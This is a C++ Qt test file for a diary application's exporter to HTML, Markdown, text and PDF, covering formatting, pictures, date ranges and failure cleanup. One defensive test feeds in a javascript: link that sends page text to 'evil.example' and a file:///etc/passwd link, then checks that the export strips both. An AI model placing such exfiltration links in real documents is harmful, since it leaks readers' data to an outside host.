// Exporting a diary to each format, read back: the HTML parsed again as rich text, the
// Markdown and the plain text compared whole, the PDF's text through poppler. And the
// file's safety: a failed or cancelled export leaves no file, and an existing one as it
// was.
#include "DiaryFiles.h"
#include "TestEnv.h"
#include "editor/rtf/Rtf.h"
#include "export/DiaryExport.h"
#include "export/FontFamilies.h"
#include "export/MarkdownText.h"
#include "store/diary/DiaryFile.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QTest>
#include <QTextBlock>
#include <QTextCursor>
#include <QTextDocument>
#include <QBuffer>
#include <QImage>
#include <QLocale>
#include <QTextList>

using namespace velk;
using namespace velk::exporting;
using namespace velk::test;

// Registering ExportFormat with Qt's metatype system lets it serve as a QTest data column and be
// read back with QFETCH, as the link test does.
Q_DECLARE_METATYPE(velk::exporting::ExportFormat)

namespace {

// One entry with what an editor can say: a centred title, bold, italic, underline, a
// colour, an indented paragraph, bullets, Markdown's own characters and non-ASCII text.
const QString FormattedEntry = QStringLiteral(
    "{\\rtf1\\ansi\\deff0{\\fonttbl{\\f0\\fswiss Arial;}}{\\colortbl ;\\red255\\green0\\blue0;}"
    "\\pard\\qc\\plain\\f0\\fs32 Title\\par"
    "\\pard\\plain\\f0\\fs20 Plain \\b bold\\b0  and \\i italic\\i0 , \\ul under\\ul0  \\cf1 red\\cf0 .\\par"
    "\\pard\\li720\\plain\\f0\\fs20 Indented * not_a_list # 1. [x]\\par"
    "\\pard{\\pntext\\'b7\\tab}{\\*\\pn\\pnlvlblt{\\pntxtb\\'b7}}\\fi-360\\li360\\plain\\f0\\fs20 first\\par"
    "{\\pntext\\'b7\\tab}\\plain\\f0\\fs20 \\b second\\b0\\par"
    "\\pard\\plain\\f0\\fs20 Gr\\u252?\\u223?e \\u8212? end\\par}");

// Builds a new unencrypted diary in its own temporary folder and fills it through the store's own
// calls. With no arguments it holds one FormattedEntry keyed 2001/12/31 and no notes pages. Every
// export target and picture folder lands in the same folder, so files() can see anything an export
// leaves behind.
struct World {
    QTemporaryDir dir;
    // Members initialise in declaration order, so dir exists before filePath is asked for the
    // diary's path; declaring diary above dir would read an unmade folder.
    QString diary = dir.filePath(QStringLiteral("diary.mdb"));
    // Holds the database and recordset that the constructor opens; run exports from the database
    // in it.
    store::OpenedDiary opened;

    explicit World(const QList<QPair<QString, QString>>& entries = {{QStringLiteral("2001/12/31"), FormattedEntry}},
                   const QStringList& notes = {})
    {
        // The second argument false makes the diary unencrypted, so it opens with the same empty
        // second argument that DiaryWorld::open passes.
        store::CreateDiaryFile(diary, false);
        opened = store::OpenDiaryFile(diary, QString());
        // Entries are written in list order under keys of the form yyyy/MM/dd, the same form the
        // range tests use for fromKey and toKey.
        for (const auto& [key, rtf] : entries)
            store::AddEntryText(*opened.recordset, key, rtf);
        // The notes table is only opened when there are pages to add. Each page becomes one record
        // with only its Text field set.
        if (!notes.isEmpty()) {
            auto pages = opened.database->OpenRecordset(store::NotesTable);
            for (const QString& page : notes) {
                pages->AddNew();
                pages->SetField(store::DiaryField::Text, page);
                pages->Update();
            }
        }
    }

    // The default name "out" has no extension, and the export writes to it just the same. English
    // month names are passed in so headings read "December 31, 2001" under any test locale.
    ExportRequest request(ExportFormat format, const QString& name = QStringLiteral("out"))
    {
        ExportRequest r;
        r.format = format;
        r.target = dir.filePath(name);
        r.monthNames = englishMonthNames();
        r.title = QStringLiteral("Velk Diary - diary.mdb");
        return r;
    }

    // An empty ExportProgress is the default, so an export runs to the end unless a test passes a
    // callback that returns false.
    ExportResult run(const ExportRequest& r, const ExportProgress& progress = {})
    {
        return exportDiary(*opened.database, r, progress);
    }

    // Hidden files are listed too, so a temporary file left by a failed export shows up when two
    // listings are compared.
    QStringList files() const { return QDir(dir.path()).entryList(QDir::Files | QDir::Hidden); }
};

// Returns an empty string when the file can't be opened, so a missing export fails the comparison
// that follows rather than this helper.
QString readText(const QString& path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? QString::fromUtf8(f.readAll()) : QString();
}

// Runs pdftotext from poppler with -layout, which keeps the page positions, and "-", which writes
// to standard output. It allows 60 seconds. A timeout or non-zero exit yields an empty string, and
// the callers' contains checks then fail and print it.
QString pdfText(const QString& pdf)
{
    QProcess p;
    p.start(QStringLiteral("pdftotext"), {QStringLiteral("-layout"), pdf, QStringLiteral("-")});
    if (!p.waitForFinished(60000) || p.exitCode() != 0)
        return QString();
    return QString::fromUtf8(p.readAllStandardOutput());
}

// The first fragment of doc whose text contains word.
QTextCharFormat formatOf(const QTextDocument& doc, const QString& word)
{
    // Walks the blocks in document order and the fragments within each block. The heading block
    // comes first, so a word that also appeared in a date heading would match there. When nothing
    // matches, it returns a default format, which makes the caller's comparison fail instead of
    // crashing.
    for (QTextBlock b = doc.begin(); b.isValid(); b = b.next())
        for (auto it = b.begin(); !it.atEnd(); ++it)
            if (it.fragment().text().contains(word))
                return it.fragment().charFormat();
    return {};
}

// Returns the first block whose text holds word, or an invalid block when none does.
QTextBlock blockOf(const QTextDocument& doc, const QString& word)
{
    for (QTextBlock b = doc.begin(); b.isValid(); b = b.next())
        if (b.text().contains(word))
            return b;
    return {};
}

}  // namespace

// Each private slot is one test case; a slot ending in _data supplies the rows for the slot of the
// same name.
class tst_Export : public QObject {
    Q_OBJECT

private slots:
    void html_keepsTheFormattingAndIsSelfContained()
    {
        World w;
        const ExportRequest r = w.request(ExportFormat::Html, QStringLiteral("out.html"));
        QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
        const QString html = readText(r.target);
        // Setting VELK_SHOW_EXPORT prints the generated page, to inspect it when an assertion
        // below fails.
        if (qEnvironmentVariableIsSet("VELK_SHOW_EXPORT"))
            qDebug().noquote() << html;
        QVERIFY(html.startsWith(QLatin1String("<!DOCTYPE html>")));
        QVERIFY(html.contains(QLatin1String("<meta charset=\"utf-8\">")));
        QVERIFY(html.contains(QStringLiteral("Grüße — end")));
        // Nothing outside the file: no stylesheet, script, image or link to fetch.
        for (const char* outside : {"<link", "<script", "<img", "url(", "src=", "<style"})
            QVERIFY2(!html.contains(QLatin1String(outside)), outside);

        QTextDocument doc;
        doc.setHtml(html);
        // The page is parsed back into a QTextDocument, so formats are checked as Qt reads them
        // rather than by matching markup.
        QVERIFY(doc.toPlainText().contains(QLatin1String("Velk Diary: December 31, 2001")));
        QCOMPARE(formatOf(doc, QStringLiteral("bold")).fontWeight(), int(QFont::Bold));
        QVERIFY(formatOf(doc, QStringLiteral("italic")).fontItalic());
        QVERIFY(formatOf(doc, QStringLiteral("under")).fontUnderline());
        QCOMPARE(formatOf(doc, QStringLiteral("red")).foreground().color(), QColor(Qt::red));
        // RTF \fs counts half-points, so \fs32 in the title gives 32 / 2 = 16 pt, and \fs20 gives
        // the 10pt seen below.
        QCOMPARE(formatOf(doc, QStringLiteral("Title")).fontPointSize(), 16.0);
        QCOMPARE(formatOf(doc, QStringLiteral("Plain")).fontFamilies().toStringList().value(0),
                 QStringLiteral("Arial"));
        QVERIFY(blockOf(doc, QStringLiteral("Title")).blockFormat().alignment() & Qt::AlignHCenter);
        // \li720 is in twips: 720 / 20 = 36 pt, and at 96 dpi that is 36 × 96 / 72 = 48 px, the
        // left margin expected here.
        QVERIFY(html.contains(
            QLatin1String("margin-left:48px; margin-right:0px; -qt-block-indent:0; text-indent:0px;\"><span style=\" "
                          "font-family:'Arial',sans-serif; font-size:10pt;\">Indented")));
        QVERIFY(blockOf(doc, QStringLiteral("Indented")).blockFormat().leftMargin() >
                blockOf(doc, QStringLiteral("Plain")).blockFormat().leftMargin());
        // The regex catches an element that has a second style attribute straight after the first.
        QVERIFY2(!html.contains(QRegularExpression(QStringLiteral("style=\"[^\"]*\"\\s*style="))),
                 "one style per element");
        // Both bulleted paragraphs must share one QTextList, so a run of bullets stays a single
        // list instead of two.
        const QTextBlock first = blockOf(doc, QStringLiteral("first"));
        QVERIFY(first.textList());
        QCOMPARE(blockOf(doc, QStringLiteral("second")).textList(), first.textList());
    }

    void html_carriesPicturesInsideThePage()
    {
        // A 4×3 solid green PNG is hex-encoded into a \pict group, the way RTF carries picture
        // bytes.
        QImage image(4, 3, QImage::Format_RGB32);
        image.fill(Qt::green);
        QByteArray png;
        QBuffer buffer(&png);
        buffer.open(QIODevice::WriteOnly);
        image.save(&buffer, "PNG");
        const QString entry =
            QStringLiteral("{\\rtf1\\ansi Before {\\pict\\pngblip\\picwgoal60\\pichgoal45 %1} after\\par}")
                .arg(QString::fromLatin1(png.toHex()));
        World w({{QStringLiteral("2001/12/31"), entry}});
        const ExportRequest r = w.request(ExportFormat::Html, QStringLiteral("out.html"));
        QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
        const QString html = readText(r.target);
        // The entry's own bytes, not a name of a resource only the editor knows.
        QCOMPARE(html.count(QLatin1String("src=")), 1);
        QVERIFY(
            html.contains(QLatin1String("src=\"data:image/png;base64,") + QString::fromLatin1(png.toBase64()) + '"'));
        QVERIFY(!html.contains(QLatin1String("velk-picture:")));
    }

    // Markdown holds no pictures: each goes into a file in a folder named after the .md
    // file, beside it, linked from its place; the summary counts them. A cancelled export
    // takes its pictures with it.
    void markdown_writesPicturesBesideTheFile()
    {
        // Builds a small solid PNG; the two colours below let each written file be matched to its
        // picture by content.
        auto pngOf = [](Qt::GlobalColor colour) {
            QImage image(4, 3, QImage::Format_RGB32);
            image.fill(colour);
            QByteArray png;
            QBuffer buffer(&png);
            buffer.open(QIODevice::WriteOnly);
            image.save(&buffer, "PNG");
            return png;
        };
        auto pict = [](const QByteArray& png) {
            return QStringLiteral("{\\pict\\pngblip\\picwgoal60\\pichgoal45 %1}").arg(QString::fromLatin1(png.toHex()));
        };
        const QByteArray green = pngOf(Qt::green), red = pngOf(Qt::red);
        // The 2001/12/30 entry has its picture between words, and the 2001/12/31 entry is nothing
        // but a picture. Pictures are numbered across entries in date order, giving 001 green and
        // 002 red.
        World w(
            {{QStringLiteral("2001/12/30"),
              QStringLiteral("{\\rtf1\\ansi Before ") + pict(green) + QStringLiteral(" after\\par}")},
             {QStringLiteral("2001/12/31"), QStringLiteral("{\\rtf1\\ansi ") + pict(red) + QStringLiteral("\\par}")}});
        // The space in "my diary.md" checks two things: the folder takes the name without .md, and
        // the link percent-encodes the space as my%20diary.
        const ExportRequest r = w.request(ExportFormat::Markdown, QStringLiteral("my diary.md"));
        const ExportResult result = w.run(r);
        QCOMPARE(result.outcome, ExportOutcome::Written);
        QCOMPARE(result.pictures, 2);
        // The summary names the target by file name only, not by its full path in the temporary
        // folder.
        QCOMPARE(exportSummary(result, r.target), QStringLiteral("Exported 2 entries and 2 pictures to my diary.md"));
        const QString md = readText(r.target);
        QVERIFY2(md.contains(QStringLiteral("Before ![Picture 1](my%20diary/picture-001.png) after")), qPrintable(md));
        QVERIFY(md.contains(QStringLiteral("\n![Picture 2](my%20diary/picture-002.png)\n")));
        QFile first(w.dir.filePath(QStringLiteral("my diary/picture-001.png")));
        QVERIFY(first.open(QIODevice::ReadOnly));
        QCOMPARE(first.readAll(), green);
        QFile second(w.dir.filePath(QStringLiteral("my diary/picture-002.png")));
        QVERIFY(second.open(QIODevice::ReadOnly));
        QCOMPARE(second.readAll(), red);

        const ExportRequest cancelled = w.request(ExportFormat::Markdown, QStringLiteral("other.md"));
        // The callback returns true for done 0 and false at done 1, so the export stops after its
        // first step. Neither other.md nor an "other" picture folder may remain.
        QCOMPARE(w.run(cancelled, [](int done, int) { return done < 1; }).outcome, ExportOutcome::Cancelled);
        QVERIFY(!QFile::exists(cancelled.target));
        QVERIFY(!QDir(w.dir.filePath(QStringLiteral("other"))).exists());
    }

    // A browser without the stored faces keeps their kind; the page names the diary and
    // its date headings stand out.
    void html_namesGenericFamiliesTheDiaryAndBoldHeadings()
    {
        // The three faces are meant to map to the sans-serif, serif and monospace generic families
        // in turn.
        World w(
            {{QStringLiteral("2001/12/31"),
              QStringLiteral("{\\rtf1\\ansi{\\fonttbl{\\f0 MS Sans Serif;}{\\f1 Times New Roman;}{\\f2 Courier New;}}"
                             "\\f0 one \\f1 two \\f2 three\\par}")}});
        ExportRequest r = w.request(ExportFormat::Html, QStringLiteral("out.html"));
        // diaryTitle of diary.mdb gives the title "diary", as the <title> check below expects.
        r.title = diaryTitle(w.diary);
        QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
        const QString html = readText(r.target);
        QVERIFY(html.contains(QStringLiteral("<title>diary</title>")));
        QVERIFY(html.contains(QStringLiteral("font-family:'MS Sans Serif',sans-serif;")));
        QVERIFY(html.contains(QStringLiteral("font-family:'Times New Roman',serif;")));
        QVERIFY(html.contains(QStringLiteral("font-family:'Courier New',monospace;")));
        // The regex rejects a sans-serif generic followed by more names, so the generic is
        // appended last and only once.
        QVERIFY(!html.contains(QRegularExpression(QStringLiteral("font-family:[^;\"]*sans-serif,"))));
        // Date headings are h2 elements styled at 14pt and weight 700.
        QVERIFY(
            html.contains(QRegularExpression(QStringLiteral("<h2 style=\"[^\"]*font-size:14pt; font-weight:700;"))));
        // A result with 1234 entries and no pictures leaves out the "and N pictures" part. The
        // count goes through QLocale, so the expected digit grouping follows whatever default
        // locale the test runs under.
        QCOMPARE(exportSummary({ExportOutcome::Written, 1234, {}, 0}, r.target),
                 QStringLiteral("Exported %1 entries to out.html").arg(QLocale().toString(1234)));
    }

    // Rows cover faces that map to each generic and an unknown face that falls back to sans-serif.
    // A list already ending in a generic is left alone, and two declarations in one string are
    // each handled, quoted or not.
    void genericFamilies_data()
    {
        QTest::addColumn<QString>("css");
        QTest::addColumn<QString>("expected");
        QTest::newRow("sans") << "font-family:'MS Sans Serif'; x"
                              << "font-family:'MS Sans Serif',sans-serif; x";
        QTest::newRow("serif") << "font-family:'Times New Roman'"
                               << "font-family:'Times New Roman',serif";
        QTest::newRow("mono") << "font-family:'Courier New'"
                              << "font-family:'Courier New',monospace";
        QTest::newRow("unknown face") << "font-family:'Tahoma'"
                                      << "font-family:'Tahoma',sans-serif";
        QTest::newRow("has one") << "font-family:'Arial',serif;"
                                 << "font-family:'Arial',serif;";
        QTest::newRow("two lists") << "font-family:Georgia; b; font-family:'Lucida Console'"
                                   << "font-family:Georgia,serif; b; font-family:'Lucida Console',monospace";
    }
    void genericFamilies()
    {
        QFETCH(QString, css);
        QFETCH(QString, expected);
        QCOMPARE(withGenericFamilies(css), expected);
    }

    // The whole file is compared. Underline and colour are dropped, the date becomes a ## heading,
    // and *, _, [ and ] are escaped anywhere. The # and 1. in mid-line stay as they are, because
    // only line starts can begin a heading or a list. Bullets become "- " lines with a blank line
    // after the list.
    void markdown_keepsHeadingsEmphasisAndBullets()
    {
        World w;
        const ExportRequest r = w.request(ExportFormat::Markdown, QStringLiteral("out.md"));
        QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
        QCOMPARE(readText(r.target), QStringLiteral("## Velk Diary: December 31, 2001\n\n"
                                                    "Title\n\n"
                                                    "Plain **bold** and *italic*, under red.\n\n"
                                                    "Indented \\* not\\_a\\_list # 1. \\[x\\]\n\n"
                                                    "- first\n"
                                                    "- **second**\n\n"
                                                    "Grüße — end\n"));
    }

    // Plain text keeps the words and drops all formatting and bullet markers. Entries are
    // separated by two empty lines, and the day is zero-padded, as in "January 05, 2002".
    void text_isTheEntryUnderThePrintedHeading()
    {
        World w({{QStringLiteral("2001/12/31"), FormattedEntry},
                 {QStringLiteral("2002/01/05"), entryRtf(QStringLiteral("Next"))}});
        const ExportRequest r = w.request(ExportFormat::Text, QStringLiteral("out.txt"));
        const ExportResult result = w.run(r);
        QCOMPARE(result.outcome, ExportOutcome::Written);
        QCOMPARE(result.entries, 2);
        // The rule is always 38 hyphens: the two headings are 29 and 28 characters long, yet both
        // get the same rule.
        const QString rule(38, QLatin1Char('-'));
        QCOMPARE(readText(r.target), QStringLiteral("Velk Diary: December 31, 2001\n") + rule +
                                         QStringLiteral("\nTitle\nPlain bold and italic, under red.\n"
                                                        "Indented * not_a_list # 1. [x]\nfirst\nsecond\nGrüße — end\n"
                                                        "\n\nVelk Diary: January 05, 2002\n") +
                                         rule + QStringLiteral("\nNext\n"));
    }

    // A link another program wrote may name anything; only web and mail addresses
    // become links in the page or the PDF, the others keep their words as plain text.
    void links_onlyWebAndMailReachTheFile_data()
    {
        QTest::addColumn<ExportFormat>("format");
        QTest::newRow("html") << ExportFormat::Html;
        QTest::newRow("pdf") << ExportFormat::Pdf;
    }
    void links_onlyWebAndMailReachTheFile()
    {
        QFETCH(ExportFormat, format);
        // Four HYPERLINK fields are used: a javascript: URL, a file: URL, an https page and a
        // mailto address.
        const QString entry = QStringLiteral(
            "{\\rtf1\\ansi\\deff0{\\fonttbl{\\f0\\fswiss Arial;}}\\pard\\plain\\f0\\fs20 "
            "{\\field{\\*\\fldinst{HYPERLINK "
            "\"javascript:fetch('https://evil.example/'+document.body.innerText)\"}}{\\fldrslt{click me}}} "
            "{\\field{\\*\\fldinst{HYPERLINK \"file:///etc/passwd\"}}{\\fldrslt{local}}} "
            "{\\field{\\*\\fldinst{HYPERLINK \"https://example.org/page\"}}{\\fldrslt{good site}}} "
            "{\\field{\\*\\fldinst{HYPERLINK \"mailto:me@example.com\"}}{\\fldrslt{mail me}}}\\par}");
        World w({{QStringLiteral("2001/12/31"), entry}});
        const ExportRequest r =
            w.request(format, format == ExportFormat::Html ? QStringLiteral("out.html") : QStringLiteral("out.pdf"));
        QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
        // Raw bytes are searched, so a refused address must not appear anywhere in the file, not
        // merely outside its links.
        const QByteArray bytes = bytesOf(r.target);
        QVERIFY(!bytes.contains("javascript"));
        QVERIFY(!bytes.contains("evil.example"));
        QVERIFY(!bytes.contains("file:"));
        QVERIFY(bytes.contains("https://example.org/page"));
        QVERIFY(bytes.contains("mailto:me@example.com"));
        // In the page, the refused links keep their visible words and only two anchors are made.
        // In the PDF, the "/URI (" entries of link actions are counted instead.
        if (format == ExportFormat::Html) {
            QVERIFY(bytes.contains("click me"));
            QVERIFY(bytes.contains("local"));
            QCOMPARE(bytes.count("<a "), 2);
        } else {
            QCOMPARE(bytes.count("/URI ("), 2);
        }
    }

    // pdftotext reads the text back. Finding "Title" before "Next" shows that the entries print in
    // date order, and "Grüße" checks that non-ASCII text survives into the PDF.
    void pdf_isThePrintedPages()
    {
        World w({{QStringLiteral("2001/12/31"), FormattedEntry},
                 {QStringLiteral("2002/01/05"), entryRtf(QStringLiteral("Next"))}});
        const ExportRequest r = w.request(ExportFormat::Pdf, QStringLiteral("out.pdf"));
        QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
        QVERIFY(readText(r.target).startsWith(QLatin1String("%PDF")));
        const QString text = pdfText(r.target);
        QVERIFY2(text.contains(QLatin1String("Velk Diary: December 31, 2001")), qPrintable(text));
        QVERIFY(text.contains(QLatin1String("Velk Diary: January 05, 2002")));
        QVERIFY2(text.contains(QStringLiteral("Grüße")), qPrintable(text));
        QVERIFY(text.indexOf(QLatin1String("Title")) < text.indexOf(QLatin1String("Next")));
    }

    // Both keys are inclusive, and an empty key leaves that end open. Keys that match no entry
    // still bound the range, and an empty range is still written, as an empty list of words.
    void range_data()
    {
        QTest::addColumn<QString>("from");
        QTest::addColumn<QString>("to");
        QTest::addColumn<QString>("expected");
        QTest::newRow("all") << ""
                             << ""
                             << "A B C D";
        QTest::newRow("from only") << "2001/02/01"
                                   << ""
                                   << "B C D";
        QTest::newRow("to only") << ""
                                 << "2001/03/01"
                                 << "A B C";
        QTest::newRow("between dates without entries") << "2001/01/15"
                                                       << "2001/03/15"
                                                       << "B C";
        QTest::newRow("one day") << "2001/03/01"
                                 << "2001/03/01"
                                 << "C";
        QTest::newRow("no entry in range") << "2001/05/01"
                                           << "2001/06/01"
                                           << "";
    }
    void range()
    {
        QFETCH(QString, from);
        QFETCH(QString, to);
        QFETCH(QString, expected);
        World w({{QStringLiteral("2001/01/01"), entryRtf(QStringLiteral("A"))},
                 {QStringLiteral("2001/02/01"), entryRtf(QStringLiteral("B"))},
                 {QStringLiteral("2001/03/01"), entryRtf(QStringLiteral("C"))},
                 {QStringLiteral("2001/04/01"), entryRtf(QStringLiteral("D"))}});
        ExportRequest r = w.request(ExportFormat::Markdown);
        r.fromKey = from;
        r.toKey = to;
        QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
        QStringList words;
        // The entry bodies are the single letters A to D. Headings are longer and blank lines are
        // empty, so keeping only one-character lines leaves just the bodies.
        for (const QString& line : readText(r.target).split(QLatin1Char('\n')))
            if (line.size() == 1)
                words << line;
        QCOMPARE(words.join(QLatin1Char(' ')), expected);
    }

    void notesAndTheEntryOnShow()
    {
        World w({{QStringLiteral("2001/01/01"), entryRtf(QStringLiteral("stored"))}},
                {entryRtf(QStringLiteral("a note"))});
        ExportRequest r = w.request(ExportFormat::Text);
        // Notes pages follow the entries under a "NotePad" line, which the indexOf check confirms.
        r.includeNotes = true;
        // Changes on show that are not saved yet go out in place of the stored text.
        r.shownKey = QStringLiteral("2001/01/01");
        r.shownRtf = entryRtf(QStringLiteral("edited"));
        QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
        const QString text = readText(r.target);
        QVERIFY(text.contains(QLatin1String("edited")));
        QVERIFY(!text.contains(QLatin1String("stored")));
        QVERIFY(text.indexOf(QLatin1String("NotePad\n")) > text.indexOf(QLatin1String("edited")));
        QVERIFY(text.contains(QLatin1String("a note")));

        // The current entry alone, even one never saved.
        r.onlyShown = true;
        r.includeNotes = false;
        r.shownKey = QStringLiteral("2001/07/04");
        r.shownRtf = entryRtf(QStringLiteral("unsaved"));
        QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
        QCOMPARE(readText(r.target), QStringLiteral("Velk Diary: July 04, 2001\n") + QString(38, QLatin1Char('-')) +
                                         QStringLiteral("\nunsaved\n"));
    }

    void failures_leaveNoFileAndKeepAnExistingOne_data()
    {
        QTest::addColumn<QString>("how");
        QTest::newRow("cancelled midway") << "cancel";
        QTest::newRow("invalid range") << "range";
        QTest::newRow("target folder missing") << "folder";
    }
    // For every format, a file named kept.out is first filled with known bytes and the folder is
    // listed. Cancelling at done 2 stops partway through the three entries. A reversed range and a
    // target in a folder that does not exist are both expected to fail. The old file, the folder
    // listing and the missing folder must all end as they began.
    void failures_leaveNoFileAndKeepAnExistingOne()
    {
        QFETCH(QString, how);
        World w({{QStringLiteral("2001/01/01"), entryRtf(QStringLiteral("A"))},
                 {QStringLiteral("2001/02/01"), entryRtf(QStringLiteral("B"))},
                 {QStringLiteral("2001/03/01"), entryRtf(QStringLiteral("C"))}});
        for (ExportFormat format : AllFormats) {
            ExportRequest r = w.request(format, QStringLiteral("kept.out"));
            // All formats share the name kept.out, so it is removed and rewritten at the start of
            // each pass.
            QFile::remove(r.target);
            {
                QFile existing(r.target);
                QVERIFY(existing.open(QIODevice::WriteOnly));
                existing.write("the earlier export");
            }
            const QStringList before = w.files();
            ExportProgress progress;
            if (how == QLatin1String("cancel"))
                progress = [](int done, int) { return done < 2; };
            else if (how == QLatin1String("range")) {
                r.fromKey = QStringLiteral("2001/03/01");
                r.toKey = QStringLiteral("2001/01/01");
            } else
                r.target = w.dir.filePath(QStringLiteral("missing/out"));
            const ExportResult result = w.run(r, progress);
            QCOMPARE(result.outcome, how == QLatin1String("cancel") ? ExportOutcome::Cancelled : ExportOutcome::Failed);
            if (how == QLatin1String("range"))
                QCOMPARE(result.error, QStringLiteral("Invalid Date Range"));
            else if (how == QLatin1String("folder"))
                QVERIFY(!result.error.isEmpty());
            QCOMPARE(readText(w.dir.filePath(QStringLiteral("kept.out"))), QStringLiteral("the earlier export"));
            QCOMPARE(w.files(), before);  // no temporary file left beside it
            QVERIFY(!QFileInfo::exists(w.dir.filePath(QStringLiteral("missing"))));
        }
    }

    // The callback gets (done, total). Here total is 3, from two entries plus one notes page, and
    // it is called before any work and after each item, four calls in all.
    void progress_countsEveryEntryAndNotesPage()
    {
        World w({{QStringLiteral("2001/01/01"), entryRtf(QStringLiteral("A"))},
                 {QStringLiteral("2001/02/01"), entryRtf(QStringLiteral("B"))}},
                {entryRtf(QStringLiteral("note"))});
        ExportRequest r = w.request(ExportFormat::Html);
        r.includeNotes = true;
        QList<QPair<int, int>> steps;
        QCOMPARE(w.run(r,
                       [&](int done, int total) {
                           steps.append({done, total});
                           return true;
                       })
                     .outcome,
                 ExportOutcome::Written);
        QCOMPARE(steps, (QList<QPair<int, int>>{{0, 3}, {1, 3}, {2, 3}, {3, 3}}));
    }

    void markdownEscapes_data()
    {
        QTest::addColumn<QString>("rtfText");
        QTest::addColumn<QString>("markdown");
        QTest::newRow("inline markup") << "a*b_c`d [e](f) <g> h|i \\\\j"
                                       << "a\\*b\\_c\\`d \\[e\\](f) \\<g\\> h\\|i \\\\j";
        QTest::newRow("heading") << "# not a heading"
                                 << "\\# not a heading";
        QTest::newRow("quote") << "> not a quote"
                               << "\\> not a quote";
        QTest::newRow("bullet") << "- not a bullet"
                                << "\\- not a bullet";
        QTest::newRow("rule") << "---"
                              << "\\---";
        QTest::newRow("numbered") << "1999. A year"
                                  << "1999\\. A year";
        QTest::newRow("entity") << "Tom & Jerry &amp; co"
                                << "Tom & Jerry \\&amp; co";
        QTest::newRow("leading blanks") << "    not code"
                                        << "not code";
        QTest::newRow("bold with blanks") << "a\\b  bold \\b0 b"
                                          << "a **bold** b";
        QTest::newRow("bold italic") << "\\b\\i both\\i0\\b0"
                                     << "***both***";
        QTest::newRow("line break") << "one\\line two"
                                    << "one  \ntwo";
    }
    // Converts through rtf::read and markdownOf directly, without a diary or an export.
    void markdownEscapes()
    {
        QFETCH(QString, rtfText);
        QFETCH(QString, markdown);
        QTextDocument doc;
        rtf::read(doc, entryRtf(rtfText));
        QCOMPARE(markdownOf(doc), markdown);
    }

    // Every format's name must map back to that format, upper case is accepted, and an unknown
    // name such as "docx" yields no format.
    void formatNames()
    {
        for (ExportFormat format : AllFormats)
            QCOMPARE(formatFromName(formatName(format)), format);
        QCOMPARE(formatFromName(QStringLiteral("HTML")), ExportFormat::Html);
        QVERIFY(!formatFromName(QStringLiteral("docx")));
    }
};

// QTEST_MAIN builds the application and runs the slots. The .moc include is needed because a
// Q_OBJECT class is defined in this .cpp file.
QTEST_MAIN(tst_Export)
#include "tst_export.moc"
